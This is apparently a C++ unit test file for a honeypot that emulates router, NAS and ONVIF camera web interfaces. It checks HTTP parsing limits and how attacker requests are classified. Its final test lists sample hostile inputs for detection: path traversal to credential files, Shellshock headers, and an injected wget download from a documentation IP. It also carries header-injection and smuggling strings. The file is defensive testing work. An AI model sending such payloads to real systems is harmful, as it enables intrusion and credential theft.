// The web front: envelope checks, reading requests across calls, framing and limits, the base
// classification, and the choice between the rules pack and a module's API.
#include <gtest/gtest.h>

#include "device/decoys.h"
#include "device/testing/visits.h"
#include "device/web.h"
#include "httpconfig/httpconfig.h"
#include "sdk/json.h"
#include "testkit/conversation.h"

namespace decoys {
namespace {

using testing::Attacker;
using testing::HTTP;

sdk::Output Router(const sdk::Input& in) { return Process("router", in); }

// The evidence of a refusal, or "" when the output is not one.
std::string Refusal(const sdk::Output& out) {
  if (out.events.size() != 1 || !out.data.empty() || !out.close) return "";
  const sdk::Event& e = out.events[0];
  EXPECT_EQ(e.kind, "protocol-error");
  EXPECT_EQ(e.detection, "protocol.unsupported");
  EXPECT_EQ(e.severity, "low");
  EXPECT_EQ(e.summary, "The device sent an unsupported or oversized request");
  return e.evidence;
}

TEST(Envelope, RefusesWhatNoDecoyCanUse) {
  sdk::Input in;
  in.kind = sdk::kCallConnect;
  in.abi = 2;
  EXPECT_EQ(Refusal(Process("router", in)), "Unsupported engine interface");
  in.abi = 1;
  in.state = sdk::RawJSON("[1]");
  EXPECT_EQ(Refusal(Process("router", in)), "Invalid session state");
  in.state.clear();
  EXPECT_EQ(Refusal(Process("printer", in)), "Unknown protocol");
  EXPECT_EQ(Refusal(Process("no-such-decoy", in)), "Unknown protocol");

  testkit::Conversation test(Router);
  const sdk::Output out = test.Test();
  EXPECT_TRUE(out.data.empty() && out.events.empty() && !out.close && out.state.empty());
}

TEST(Reading, ARequestSplitOverThreeCallsIsAnsweredOnceOnTheLast) {
  testkit::Conversation c(Router);
  EXPECT_TRUE(c.Connect().data.empty());
  const sdk::Output line = c.Send("POST /login HTTP/1.1\r\n");
  const sdk::Output head = c.Send("Host: x\r\nContent-Length: 7\r\n\r\n");
  const sdk::Output body = c.Send("user=me");
  for (const sdk::Output* partial : {&line, &head}) {
    EXPECT_TRUE(partial->data.empty() && partial->events.empty() && !partial->close);
  }
  EXPECT_TRUE(body.close);
  EXPECT_EQ(testing::ParseResponse(body.data).status, 200);
  ASSERT_EQ(body.events.size(), 1u);
  EXPECT_EQ(body.events[0].detection, "access.authentication");
  EXPECT_NE(body.events[0].evidence.find("POST /login\ncontent-length: 7\nhost: x\n\nuser=me"), std::string::npos);
}

TEST(Reading, MalformedRequestsAreRefused) {
  const struct {
    std::string request;
    std::string evidence;
  } rows[] = {
      {"GET / HTTP/2.0\r\n\r\n", "Invalid HTTP request"},
      {"GET / HTTP/1.1 extra\r\n\r\n", "Invalid HTTP request"},
      {"\r\n\r\n", "Invalid HTTP request"},
      {"GET //evil.example/ HTTP/1.1\r\n\r\n", "Invalid HTTP request"},
      {"GET http://x/ HTTP/1.1\r\n\r\n", "Invalid HTTP request"},
      {"OPTIONS * HTTP/1.1\r\nHost: x\r\n\r\n", ""},
      {"GET * HTTP/1.1\r\n\r\n", "Invalid HTTP request"},
      {"GETTINGTOOLONGMETHOD / HTTP/1.1\r\n\r\n", "Invalid HTTP request"},
      {"G(T / HTTP/1.1\r\n\r\n", "Invalid HTTP request"},
      {"GET /a#b HTTP/1.1\r\n\r\n", "Unsupported HTTP request target"},
      {"GET /a" + std::string(1, '\0') + "b HTTP/1.1\r\n\r\n", "Unsupported HTTP request target"},
      {"GET /%zz HTTP/1.1\r\n\r\n", "Invalid HTTP request target"},
      {"GET / HTTP/1.1\r\nno colon\r\n\r\n", "Invalid HTTP header"},
      {"GET / HTTP/1.1\r\nBad Name: x\r\n\r\n", "Invalid HTTP header"},
      {"GET / HTTP/1.1\r\nX: a\x01z\r\n\r\n", "Invalid HTTP header"},
      {"GET / HTTP/1.1\r\nX: a\nInjected: b\r\n\r\n", "Invalid HTTP header"},
      {"GET / HTTP/1.1\r\nHost: a\r\nHost: b\r\n\r\n", "Ambiguous HTTP framing"},
      {"POST / HTTP/1.1\r\nContent-Length: 1\r\nContent-Length: 1\r\n\r\nx", "Ambiguous HTTP framing"},
      {"POST / HTTP/1.1\r\nTransfer-Encoding: chunked\r\nContent-Length: 1\r\n\r\n0\r\n\r\n", "Unsupported HTTP framing"},
      {"POST / HTTP/1.1\r\nTransfer-Encoding: gzip\r\n\r\n", "Unsupported HTTP framing"},
      {"POST / HTTP/1.1\r\nContent-Length: +5\r\n\r\nhello", "Invalid HTTP content length"},
      {"POST / HTTP/1.1\r\nContent-Length: 5 \r\n\r\nhello", ""},
      {"POST / HTTP/1.1\r\nContent-Length: -1\r\n\r\n", "Invalid HTTP content length"},
  };
  for (const auto& row : rows) {
    Attacker a("router");
    const sdk::Output out = a.Request(row.request).out;
    if (row.evidence.empty()) {
      EXPECT_NE(testing::ParseResponse(out.data).status, 0) << row.request;
    } else {
      EXPECT_EQ(Refusal(out), row.evidence) << row.request;
    }
  }
}

TEST(Reading, OversizedRequestsGetTheLimitReply) {
  const std::string long_header = "X-Fill: " + std::string(8200, 'a') + "\r\n";
  const struct {
    std::string request;
    int status;
    std::string reason;
  } rows[] = {
      {"GET / HTTP/1.1\r\n" + std::string(8177, 'a'), 431, "Request Header Fields Too Large"},
      {"GET / HTTP/1.1\r\n" + long_header + "\r\n", 431, "Request Header Fields Too Large"},
      {"POST / HTTP/1.1\r\nContent-Length: 32769\r\n\r\n", 413, "Content Too Large"},
      {"POST / HTTP/1.1\r\nContent-Length: 99999999999999999999999\r\n\r\n", 413, "Content Too Large"},
      {"POST / HTTP/1.1\r\nContent-Length: 32768\r\n\r\n" + std::string(32768 + 8200, 'b'), 413, "Content Too Large"},
      {"POST / HTTP/1.1\r\nContent-Length: 4\r\nExpect: something-else\r\n\r\n", 417, "Expectation Failed"},
  };
  for (const auto& row : rows) {
    Attacker a("router");
    const sdk::Output out = a.Request(row.request).out;
    EXPECT_EQ(std::string(out.data), "HTTP/1.1 " + std::to_string(row.status) + " " + row.reason +
                                         "\r\nContent-Type: text/plain\r\nContent-Length: 0\r\nConnection: close\r\n"
                                         "X-Content-Type-Options: nosniff\r\n\r\n")
        << row.status;
    ASSERT_EQ(out.events.size(), 1u);
    EXPECT_EQ(out.events[0].summary, "The web request exceeded a supported limit");
    EXPECT_EQ(out.events[0].evidence, row.reason);
    EXPECT_TRUE(out.close);
  }
  // Just under the limits: 8,192 bytes of head, and a content length of 10 with 5 bytes waits.
  Attacker a("router");
  const std::string head = "GET / HTTP/1.1\r\nX: ";
  EXPECT_EQ(a.Request(head + std::string(8192 - head.size() - 4, 'a') + "\r\n\r\n").response.status, 200);
  const sdk::Output waiting = a.Request("POST / HTTP/1.1\r\nContent-Length: 10\r\n\r\nhello").out;
  EXPECT_TRUE(waiting.data.empty() && waiting.events.empty() && !waiting.close);
}

TEST(Reading, ABodyWhoseEvidenceOutgrowsTheCallOnceEscapedIsAnsweredAndRecorded) {
  // Each "<" takes six bytes in the Output's JSON: 30,000 of them, within the evidence bound,
  // are more than the engine's output buffer holds.
  Attacker a("router");
  const testing::Visit v = a.Request(HTTP("POST", "/login", "Content-Type: application/xml\r\n", std::string(30000, '<')), 8192);
  EXPECT_EQ(v.response.status, 200);
  ASSERT_EQ(v.out.events.size(), 1u);
  EXPECT_EQ(v.out.events[0].kind, "protocol-error");
  EXPECT_EQ(v.out.events[0].evidence, "output size limit exceeded; 1 of 1 events cut");
}

std::string Chunked(std::string_view chunks) {
  return "POST /upload HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: Chunked\r\n\r\n" + std::string(chunks);
}

TEST(Reading, ChunkedBodiesAreDecodedWithinTheirLimits) {
  std::string many;
  for (int i = 0; i < 129; ++i) many += "1\r\nx\r\n";
  const struct {
    std::string chunks;
    std::string evidence;  // "" when the request is answered
    std::string body;
  } rows[] = {
      {"5;ext=1\r\nhello\r\n6\r\n world\r\n0\r\n\r\n", "", "hello world"},
      {"3\r\nabc\r\n0\r\nTrailer: yes\r\n\r\n", "", "abc"},
      {many.substr(6) + "0\r\n\r\n", "", std::string(128, 'x')},
      {many + "0\r\n\r\n", "Chunk count exceeds limit", ""},
      {"zz\r\nhello\r\n0\r\n\r\n", "Invalid chunk size", ""},
      {"\r\n", "Invalid chunk size", ""},
      {"8001\r\n", "Invalid chunk size", ""},
      {"8000\r\n" + std::string(32768, 'a') + "\r\n1\r\nb\r\n0\r\n\r\n", "Invalid chunk size", ""},
      {"3\r\nabcX\r\n0\r\n\r\n", "Invalid chunk ending", ""},
      {"1;" + std::string(80, 'e') + "\r\n", "Chunk header exceeds limit", ""},
      {std::string(81, '0'), "Chunk header exceeds limit", ""},
      {"0\r\nT: " + std::string(4100, 't'), "Chunk trailers exceed limit", ""},
  };
  for (const auto& row : rows) {
    Attacker a("router");
    const testing::Visit v = a.Request(Chunked(row.chunks));
    if (row.evidence.empty()) {
      EXPECT_EQ(v.response.status, 404) << row.chunks.substr(0, 40);
      EXPECT_TRUE(v.event.evidence.ends_with("\n\n" + row.body)) << row.chunks.substr(0, 40);
    } else {
      EXPECT_EQ(Refusal(v.out), row.evidence) << row.chunks.substr(0, 40);
    }
  }
  // A chunked body cut short waits for the rest.
  Attacker a("router");
  const sdk::Output waiting = a.Request(Chunked("5\r\nhel")).out;
  EXPECT_TRUE(waiting.data.empty() && waiting.events.empty() && !waiting.close);
}

TEST(Reading, ContinueIsSentOnceWhileTheBodyIsAwaited) {
  testkit::Conversation c(Router);
  c.Connect();
  const sdk::Output head = c.Send("POST /x HTTP/1.1\r\nExpect: 100-Continue\r\nContent-Length: 6\r\n\r\n");
  EXPECT_EQ(std::string(head.data), "HTTP/1.1 100 Continue\r\n\r\n");
  EXPECT_TRUE(head.events.empty() && !head.close);
  const sdk::Output part = c.Send("abc");
  EXPECT_TRUE(part.data.empty() && !part.close);
  const sdk::Output done = c.Send("def");
  EXPECT_EQ(testing::ParseResponse(done.data).status, 404);
  EXPECT_TRUE(done.close);
}

TEST(Reading, RepeatedHeadersAreJoinedAndInvalidTextIsReplacedInEvidence) {
  Attacker a("router");
  const testing::Visit v = a.Request("GET / HTTP/1.1\r\nAccept: a\r\nAccept: b\r\nX-Bytes: \xff\xfe\r\n\r\n");
  EXPECT_EQ(v.response.status, 200);
  EXPECT_NE(v.event.evidence.find("\naccept: a, b\n"), std::string::npos);
  EXPECT_NE(v.event.evidence.find("x-bytes: \xef\xbf\xbd\xef\xbf\xbd"), std::string::npos);
}

TEST(Answer, HeadKeepsTheHeadersOfTheLoginPageWithoutItsBody) {
  Attacker a("router");
  const testing::Visit get = a.Request(HTTP("GET", "/"));
  const testing::Visit head = a.Request(HTTP("HEAD", "/"));
  ASSERT_EQ(get.response.status, 200);
  EXPECT_NE(get.response.body.find("<form method=\"post\">"), std::string::npos);
  EXPECT_EQ(head.response.headers, get.response.headers);
  EXPECT_EQ(head.response.headers.at("content-length"), std::to_string(get.response.body.size()));
  EXPECT_TRUE(head.response.body.empty());
}

TEST(Answer, OptionsForTheServerListsItsMethods) {
  Attacker a("nas");
  const testing::Visit v = a.Request("OPTIONS * HTTP/1.1\r\nHost: x\r\n\r\n");
  EXPECT_EQ(v.response.status, 204);
  EXPECT_EQ(v.response.headers.at("allow"), "GET, HEAD, POST, OPTIONS");
  EXPECT_EQ(v.event.summary, "Requested the web server's supported methods");
}

TEST(Answer, TheRouterAPIIsReachedOnlyWithTheDefaultPackAndSimulationState) {
  const std::string call = HTTP("POST", "/ubus", "", R"({"jsonrpc":"2.0","id":1,"method":"call","params":["x","system","board",{}]})");
  Attacker a("router");
  EXPECT_NE(a.Request(call).response.body.find("\"result\":[6]"), std::string::npos);

  a.profile.files["http-routes.yaml"] = std::string(httpconfig::DefaultPackText());
  EXPECT_NE(a.Request(call).response.body.find("\"result\":[6]"), std::string::npos);

  a.profile.files["http-routes.yaml"] =
      "version: 1\nroutes:\n  - id: all\n    device: Custom box\n    match: {}\n    response: {body: custom}\n";
  const testing::Visit custom = a.Request(call);
  EXPECT_EQ(custom.response.body, "custom");
  EXPECT_EQ(custom.event.evidence.substr(0, 41), "HTTP route: all\nEmulated device: Custom b");

  Attacker stateless("router");
  stateless.profile.simulationVersion = 0;
  EXPECT_EQ(stateless.Request(call).response.status, 404);

  a.profile.files["http-routes.yaml"] = "version: 2\n";
  EXPECT_EQ(Refusal(a.Request(call).out), "HTTP rule configuration is invalid");
}

TEST(Answer, TheONVIFServiceAnswersCameraQueries) {
  Attacker a("onvif", {{"cameraModel", "E1 <Pro>"}, {"serial", "SERIAL42"}});
  a.profile.localAddress = "[fd00::7]:8080";
  const std::string envelope =
      R"(<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Body>)"
      R"(<tds:%s xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/></s:Body></s:Envelope>)";
  const auto soap = [&](std::string action) {
    std::string body = envelope;
    body.replace(body.find("%s"), 2, action);
    return a.Request(HTTP("POST", "/onvif/device_service", "Content-Type: application/soap+xml\r\n", body));
  };
  const testing::Visit info = soap("GetDeviceInformation");
  EXPECT_EQ(info.response.headers.at("content-type"), "application/soap+xml");
  EXPECT_NE(info.response.body.find("<tds:Manufacturer>Reolink</tds:Manufacturer><tds:Model>E1 &lt;Pro&gt;</tds:Model>"
                                    "<tds:FirmwareVersion>v3.0.0</tds:FirmwareVersion><tds:SerialNumber>SERIAL42</tds:SerialNumber>"),
            std::string::npos);
  EXPECT_EQ(info.event.detection, "network.discovery");
  EXPECT_EQ(info.event.summary, "Requested camera information through ONVIF");
  EXPECT_NE(soap("GetCapabilities").response.body.find("<tt:XAddr>http://[fd00::7]:8080/onvif/media_service</tt:XAddr>"),
            std::string::npos);
  EXPECT_NE(soap("GetProfiles").response.body.find("<trt:Profiles token=\"main\" fixed=\"true\"><tt:Name>Main stream"),
            std::string::npos);
  const testing::Visit reboot = soap("SystemReboot");
  EXPECT_NE(reboot.response.body.find("<s:Value>s:Receiver</s:Value>"), std::string::npos);
  EXPECT_EQ(reboot.event.detection, "risk.disruption");
}

TEST(BaseEvent, RatesWhatTheRequestAttempts) {
  const std::string reboot =
      R"(<s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Header/><s:Body><SystemReboot><password>x</password></SystemReboot></s:Body></s:Envelope>)";
  const struct {
    httpconfig::Request request;
    std::string detection, kind, summary;
  } rows[] = {
      {{"GET", "/", {}, ""}, "service.probe", "request", "Viewed the simulated device web interface"},
      {{"DELETE", "/x", {}, ""}, "access.interaction", "administration", "Submitted an administrative request to the simulated device"},
      {{"POST", "/onvif", {}, R"(<Envelope><Body><GetStreamUri/></Body></Envelope>)"}, "network.discovery", "discovery",
       "Requested camera information through ONVIF"},
      {{"POST", "/onvif", {}, reboot}, "risk.disruption", "administration", "Attempted to reboot the simulated camera through ONVIF"},
      {{"POST", "/onvif", {}, "<Envelope><Body><GetProfiles/>"}, "network.discovery", "discovery",
       "Requested camera information through ONVIF"},
      {{"POST", "/x", {}, "<a><password>x</password>"}, "access.authentication", "authentication",
       "Attempted to sign in to the simulated device"},
      {{"GET", "/", {{"authorization", "Basic eDp5"}}, ""}, "access.authentication", "authentication",
       "Attempted to sign in to the simulated device"},
      {{"POST", "/cgi-bin/Login.cgi", {}, ""}, "access.authentication", "authentication",
       "Attempted to sign in to the simulated device"},
      {{"GET", "/login", {}, ""}, "service.probe", "request", "Viewed the simulated device web interface"},
      {{"GET", "/cgi-bin/../../etc/passwd", {}, ""}, "risk.exploit", "request",
       "Requested a system credential file through path traversal"},
      {{"POST", "/x", {}, "file=%2e%2e%2f%2e%2e%2fetc%2fshadow&password=1"}, "risk.exploit", "request",
       "Requested a system credential file through path traversal"},
      {{"GET", "/", {{"user-agent", "() { :; }; /bin/id"}}, ""}, "risk.exploit", "request",
       "Sent a Shellshock-style command injection header"},
      {{"GET", "/", {{"user-agent", "() { only half"}}, ""}, "service.probe", "request", "Viewed the simulated device web interface"},
      {{"POST", "/apply.cgi", {}, "submit=1&cmd=wget%20http://203.0.113.9/x.sh"}, "risk.exploit", "request",
       "Submitted a download or execution command through the web interface"},
      {{"GET", "/x?exec=chmod+777+/tmp/x", {}, ""}, "risk.exploit", "request",
       "Submitted a download or execution command through the web interface"},
      {{"GET", "/x?cmd=ls", {}, ""}, "service.probe", "request", "Viewed the simulated device web interface"},
  };
  for (const auto& row : rows) {
    const sdk::Event e = BaseEvent(row.request);
    EXPECT_EQ(e.detection + " " + e.kind + " " + e.summary, row.detection + " " + row.kind + " " + row.summary)
        << row.request.method << " " << row.request.target << " " << row.request.body;
  }
  const httpconfig::Request shellshock{"GET", "/", {{"user-agent", "() { :; }; id"}}, ""};
  EXPECT_EQ(BaseEvent(shellshock).evidence, "GET /\nuser-agent: () { :; }; id\n\n\nuser-agent: () { :; }; id");
}

}  // namespace
}  // namespace decoys
